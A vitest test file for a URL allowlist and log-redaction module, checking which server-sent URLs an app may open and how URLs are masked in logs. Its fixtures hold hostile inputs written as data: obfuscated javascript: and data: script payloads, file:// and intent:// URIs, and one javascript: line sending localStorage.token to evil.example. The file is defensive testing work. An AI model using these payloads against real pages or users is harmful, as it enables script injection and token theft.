/*
 * Pins down which server-sent URLs may be opened and what of a URL reaches a log line. The same
 * texts run through `allowedExternalUrl` under several rule sets, which shows where the use, the
 * platform or a loopback alias changes the answer and where none of them may. Accepted URLs are
 * compared with their parsed form, because that is what the function returns. `redactUrl` is
 * checked separately and decides nothing about opening.
 */
import { describe, expect, it } from 'vitest';
import { allowedExternalUrl, redactUrl } from './url_policy';
import type { ExternalUrlRules } from './url_policy';

const webPage: ExternalUrlRules = { use: 'page', platform: 'web' };
const webUpdate: ExternalUrlRules = { use: 'update', platform: 'web' };
const androidPage: ExternalUrlRules = { use: 'page', platform: 'android' };
const androidUpdate: ExternalUrlRules = { use: 'update', platform: 'android' };
/**
 * Differs from `androidPage` only by the alias, so a different answer between the two comes from
 * the alias alone.
 */
const emulatorPage: ExternalUrlRules = { use: 'page', platform: 'android', loopbackAliases: ['10.0.2.2'] };

const refusedEverywhere = [
  'javascript:alert(document.cookie)',
  'JavaScript:alert(1)',
  'JAVASCRIPT:alert(1)',
  ' javascript:alert(1)',
  'javascript:alert(1) ',
  '\u0000javascript:alert(1)',
  'java\tscript:alert(1)',
  'java\nscript:alert(1)',
  'java\rscript:alert(1)',
  '\u00a0https://pay.example/c',
  '\ufeffhttps://pay.example/c',
  'https://pay.example/c\u2028',
  'data:text/html,<script>alert(1)</script>',
  'file:///data/data/app.kestrelix.viewer/shared_prefs/a.xml',
  'intent://scan/#Intent;scheme=zxing;package=com.example;end',
  'vbscript:msgbox(1)',
  'blob:https://pay.example/5c1e',
  'about:blank',
  'kestrelix://payment/result',
  'ftp://pay.example/c',
  'ws://127.0.0.1:8787/socket.io/',
  'http://pay.example/checkout/c1',
  'http://192.168.1.10/receipt',
  'http://127.0.0.1.pay.example/c',
  'http://localhost.pay.example/c',
  'http://10.0.2.2:8787/devkit/checkout/c1',
  'https://',
  '//pay.example/c',
  '/api/auth/purchases/1/receipt',
  'not a url',
  '',
];

describe('URLs from a server that may be opened', () => {
  it.each(refusedEverywhere)('refuses %j', (text) => {
    // Every text meets all four rule sets, so neither the update use nor the Android platform
    // loosens these refusals.
    for (const rules of [webPage, webUpdate, androidPage, androidUpdate]) {
      expect(allowedExternalUrl(text, rules)).toBeNull();
    }
  });

  it.each([
    ['https://pay.example/checkout/c1?session=cs_1', 'https://pay.example/checkout/c1?session=cs_1'],
    ['HTTPS://Pay.Example/c', 'https://pay.example/c'],
    ['http://127.0.0.1:8787/devkit/checkout/c1', 'http://127.0.0.1:8787/devkit/checkout/c1'],
    ['http://127.1:8787/c', 'http://127.0.0.1:8787/c'],
    ['http://localhost:8787/c', 'http://localhost:8787/c'],
    ['http://LOCALHOST/c', 'http://localhost/c'],
    ['http://[::1]:8787/c', 'http://[::1]:8787/c'],
  ])('opens %j as %j', (text, opened) => {
    for (const rules of [webPage, webUpdate, androidPage, androidUpdate]) {
      expect(allowedExternalUrl(text, rules)).toBe(opened);
    }
  });

  it('opens the store link only for the update in the Android app', () => {
    const market = 'market://details?id=app.kestrelix.viewer';
    expect(allowedExternalUrl(market, androidUpdate)).toBe(market);
    expect(allowedExternalUrl('MARKET://details?id=app.kestrelix.viewer', androidUpdate)).toBe(market);
    // Each of these misses at least one of the two conditions, the update use and the Android
    // platform.
    for (const rules of [androidPage, webUpdate, webPage])
      expect(allowedExternalUrl(market, rules)).toBeNull();
  });

  it('takes http to the emulator alias only where the alias is given', () => {
    const url = 'http://10.0.2.2:8787/api/auth/purchases/7/receipt';
    expect(allowedExternalUrl(url, emulatorPage)).toBe(url);
    expect(allowedExternalUrl(url, androidPage)).toBeNull();
    // The alias widens only the http case; the scheme is still checked first.
    expect(allowedExternalUrl('javascript:alert(1)', emulatorPage)).toBeNull();
  });

  // The value comes in as `unknown`, and an object with an `href` is refused, not unwrapped.
  it.each([null, undefined, 42, { href: 'https://pay.example' }])('refuses the non-text %j', (value) => {
    expect(allowedExternalUrl(value, webPage)).toBeNull();
  });
});

describe('URLs in log lines', () => {
  // A URL with a query, a fragment or both gets a single `?…`, and one with neither stays whole.
  // The `javascript:` and `market:` URLs have the origin "null", so only their scheme is kept and
  // the script text or package id stays out of the log.
  it.each([
    ['https://pay.example/checkout/c1?session=cs_live_secret&sig=abc', 'https://pay.example/checkout/c1?…'],
    ['https://pay.example/c#token=abc', 'https://pay.example/c?…'],
    [
      'http://127.0.0.1:8787/api/auth/purchases/4/receipt',
      'http://127.0.0.1:8787/api/auth/purchases/4/receipt',
    ],
    ['javascript:fetch("//evil.example/?t="+localStorage.token)', 'javascript:…'],
    ['market://details?id=app.kestrelix.viewer', 'market:…'],
    ['not a url', '(unparsable URL)'],
  ])('%j is logged as %j', (url, line) => {
    expect(redactUrl(url)).toBe(line);
  });
});
